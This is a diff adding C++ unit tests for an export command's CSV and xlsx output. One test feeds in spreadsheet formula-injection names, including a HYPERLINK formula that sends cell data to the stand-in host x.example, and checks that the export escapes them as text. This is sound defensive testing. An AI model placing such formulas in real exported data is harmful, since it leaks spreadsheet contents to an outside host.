@@ -3,6 +3,7 @@
 #include "cli/export_command.h"
 #include "cli/snapshot_command.h"
 #include "store/text_formats.h"
+#include "support/workbook_reader.h"
 
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
@@ -149,6 +150,35 @@ TEST_F(ExportCommandTest, RecordsAndStepsAreTheShownOnes) {
   }
 }
 
+TEST_F(ExportCommandTest, NamesThatSpreadsheetsWouldEvaluateAreWrittenAsText) {
+  const fs::path root = fs::temp_directory_path() / ("zorvane-export-hostile-" + std::to_string(::getpid()));
+  fs::remove_all(root);
+  fs::copy(*root_, root, fs::copy_options::recursive);
+  const fs::path shadowFile = root / "reports/latest/market_scan_shadow.json";
+  Json shadow;
+  {
+    std::ifstream in(shadowFile);
+    shadow = Json::parse(in);
+  }
+  ASSERT_GE(shadow["top_rows"].size(), 2u);
+  shadow["top_rows"][0]["name"] = "=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")";
+  shadow["top_rows"][1]["name"] = "@SUM(1+1)";
+  std::ofstream(shadowFile) << shadow.dump();
+
+  std::ostringstream out, err;
+  ASSERT_EQ(runExportCommand({"--root", root.string(), "--table", "shadow", "--now", kNow}, out, err), 0)
+      << err.str();
+  const Rows rows = parseCsv(out.str());
+  fs::remove_all(root);
+  ASSERT_GE(rows.size(), 3u);
+  EXPECT_EQ(rows[1][1], "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")");
+  EXPECT_EQ(rows[2][1], "'@SUM(1+1)");
+  // The signed percentages of the day's change stay numbers.
+  for (std::size_t i = 1; i < rows.size(); ++i) {
+    EXPECT_NE(rows[i][5].rfind('\'', 0), 0u) << rows[i][5];
+  }
+}
+
 TEST_F(ExportCommandTest, EvidenceColumnsMatchTheSnapshot) {
   const Json& evidence = (*doc_)["evidence"];
   const Rows groups = exportRows("entry-groups");
@@ -209,6 +239,53 @@ TEST_F(ExportCommandTest, OutFileHoldsTheSameBytesAndBadNamesExitTwo) {
   EXPECT_EQ(runExportCommand({"--root", root_->string()}, none2, why2), 2);
   std::ostringstream none3, why3;
   EXPECT_EQ(runExportCommand({"--root", (*root_ / "missing").string(), "--table", "alerts"}, none3, why3), 1);
+}
+
+TEST_F(ExportCommandTest, WorkbookKeepsCodesAsTextAndFiguresAsNumbers) {
+  const fs::path file = *root_ / "out" / "shadow.xlsx";
+  std::ostringstream out, err;
+  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "xlsx",
+                              "--now", kNow, "--out", file.string()},
+                             out, err),
+            0)
+      << err.str();
+  EXPECT_TRUE(out.str().empty());
+  const Json book = zorvane::testing::readWorkbook(file.string());
+  ASSERT_FALSE(book.contains("error")) << book.dump();
+  const Json& pool = (*doc_)["shadowRows"];
+  const Json& rows = book["rows"];
+  ASSERT_EQ(rows.size(), pool.size() + 1);
+  EXPECT_EQ(rows[0][2]["v"], "代码");
+  EXPECT_EQ(book["freeze"], "A2");
+  for (std::size_t i = 0; i < pool.size(); ++i) {
+    EXPECT_EQ(rows[i + 1][2]["t"], "s");
+    EXPECT_EQ(rows[i + 1][2]["v"], pool[i]["code"]);
+    EXPECT_EQ(rows[i + 1][3]["t"], "n");
+    EXPECT_NEAR(rows[i + 1][3]["v"].get<double>(), pool[i]["score"].get<double>(), 1e-9);
+    EXPECT_EQ(rows[i + 1][5]["t"], "n");
+    EXPECT_NEAR(rows[i + 1][5]["v"].get<double>(), pool[i]["pctChange"].get<double>() / 100, 1e-12);
+  }
+
+  // A workbook goes to a file only; an unknown format is refused.
+  std::ostringstream none, why;
+  EXPECT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "xlsx"},
+                             none, why),
+            2);
+  EXPECT_TRUE(none.str().empty());
+  EXPECT_NE(why.str().find("--out"), std::string::npos) << why.str();
+  std::ostringstream none2, why2;
+  EXPECT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "xls",
+                              "--out", file.string()},
+                             none2, why2),
+            2);
+  // CSV stays the default and can be named.
+  std::ostringstream csv, named, e1, e2;
+  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--now", kNow}, csv, e1), 0);
+  ASSERT_EQ(runExportCommand({"--root", root_->string(), "--table", "shadow", "--format", "csv",
+                              "--now", kNow},
+                             named, e2),
+            0);
+  EXPECT_EQ(csv.str(), named.str());
 }
 
 }  // namespace
